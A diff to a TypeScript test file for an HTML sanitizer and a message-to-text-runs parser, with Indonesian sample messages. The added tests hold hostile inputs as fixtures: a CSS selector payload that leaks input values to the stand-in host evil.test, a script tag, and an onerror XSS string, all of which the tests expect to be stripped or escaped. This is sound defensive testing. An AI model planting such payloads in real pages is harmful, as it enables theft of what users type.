@@ -8,6 +8,7 @@ import {
   contentPageFileName,
   readContentPage,
   sanitizeServerHtml,
+  serverMessageRuns,
   writeDescriptionPages,
   writeHtmlContentPage,
 } from "./contentPages";
@@ -72,6 +73,42 @@ describe("buildContentPageHtml", () => {
     );
     expect(page).not.toMatch(/<form|<input|<textarea|<select|<option|<button|action=/);
     expect(page).toContain("PIN");
+  });
+
+  it("keeps styles for the frame and drops them for anything shown outside one", () => {
+    const html =
+      '<p style="position:fixed">x</p><style>input[value^="a"]{background:url(https://evil.test/a)}</style>';
+    expect(sanitizeServerHtml(html)).toMatch(/style="position:fixed".*<style>/s);
+    expect(sanitizeServerHtml(html, { outsideFrame: true })).toBe("<p>x</p>");
+  });
+
+  it.each([
+    ["plain text", "Kata sandi salah", [["Kata sandi salah", false]]],
+    [
+      "a link among words",
+      'Salah. <a href="/forgot" style="color:red">Lupa kata sandi?</a> Coba lagi',
+      [
+        ["Salah. ", false],
+        ["Lupa kata sandi?", true],
+        [" Coba lagi", false],
+      ],
+    ],
+    [
+      "a style sheet, a script and a break",
+      "<style>p{display:none}</style><b>Satu</b><br><script>alert(1)</script>Dua",
+      [
+        ["Satu", false],
+        ["\n", false],
+        ["Dua", false],
+      ],
+    ],
+    [
+      "markup written as text",
+      "&lt;img src=x onerror=alert(1)&gt;",
+      [["<img src=x onerror=alert(1)>", false]],
+    ],
+  ])("reads a message with %s as text runs", (_case, html, runs) => {
+    expect(serverMessageRuns(html).map((run) => [run.text, run.isLink])).toEqual(runs);
   });
 
   it("holds every link's address for the launcher, so the frame follows none", () => {
